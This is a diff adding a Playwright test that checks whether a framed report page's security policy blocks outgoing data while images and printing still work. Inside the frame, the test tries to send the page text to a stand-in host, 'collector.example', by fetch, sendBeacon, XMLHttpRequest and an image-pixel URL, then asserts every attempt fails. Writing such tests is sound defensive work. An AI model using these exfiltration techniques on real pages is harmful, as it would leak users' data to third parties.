@@ -115,6 +115,69 @@ test('the report shows in its frame with its photos, and the frame reaches neith
   });
 });
 
+test('the framed page shows the server’s images and prints, but sends nothing to another host', async ({
+  page,
+}) => {
+  const collector = 'http://collector.example';
+  const collected: string[] = [];
+  await page.route(
+    (url) => url.origin === collector,
+    (route) => {
+      collected.push(`${route.request().resourceType()} ${route.request().url()}`);
+      return route.fulfill({ status: 204 });
+    },
+  );
+  await openReport(page);
+  const frame = await documentFrame(page);
+  const images = frame.locator('img');
+  await expect
+    .poll(() => images.evaluateAll((all) => all.every((i) => (i as HTMLImageElement).naturalWidth > 0)))
+    .toBe(true);
+
+  const attempts = await frame.evaluate(async (to) => {
+    const refused: string[] = [];
+    document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective));
+    const text = document.body.innerText;
+    const settle = (what: Promise<unknown>) =>
+      what.then(
+        () => 'sent',
+        (error: Error) => error.name,
+      );
+    const fetched = await settle(fetch(`${to}/fetch`, { method: 'POST', mode: 'no-cors', body: text }));
+    navigator.sendBeacon(`${to}/beacon`, text);
+    const xhr = await settle(
+      new Promise((resolve, reject) => {
+        const request = new XMLHttpRequest();
+        request.open('POST', `${to}/xhr`);
+        request.onload = resolve;
+        request.onerror = () => reject(new Error('refused'));
+        request.send(text);
+      }),
+    );
+    await new Promise((settled) => {
+      const img = new Image();
+      img.onload = img.onerror = settled;
+      img.src = `${to}/pixel.png?${encodeURIComponent(text.slice(0, 100))}`;
+    });
+    await new Promise((resolve) => setTimeout(resolve, 500));
+    return { fetched, xhr, refused: [...new Set(refused)].sort() };
+  }, collector);
+
+  expect(attempts).toEqual({
+    fetched: 'TypeError',
+    xhr: 'Error',
+    refused: ['connect-src', 'img-src'],
+  });
+  // Nothing reached the collector, the beacon and the image included.
+  await page.waitForTimeout(500);
+  expect(collected).toEqual([]);
+  // The page's inline onclick and the print bridge still run under the policy.
+  const action = topPage(page).getByRole('button', { name: pdfAction });
+  await frame.getByRole('button', { name: 'Imprimir' }).click();
+  await expect(action).toBeDisabled();
+  await expect(action).toBeEnabled({ timeout: 30_000 });
+});
+
 test('the page’s print button and the PDF action each deliver one report PDF with the code, an answer and the photos; taps while busy deliver nothing more', async ({
   page,
   api,
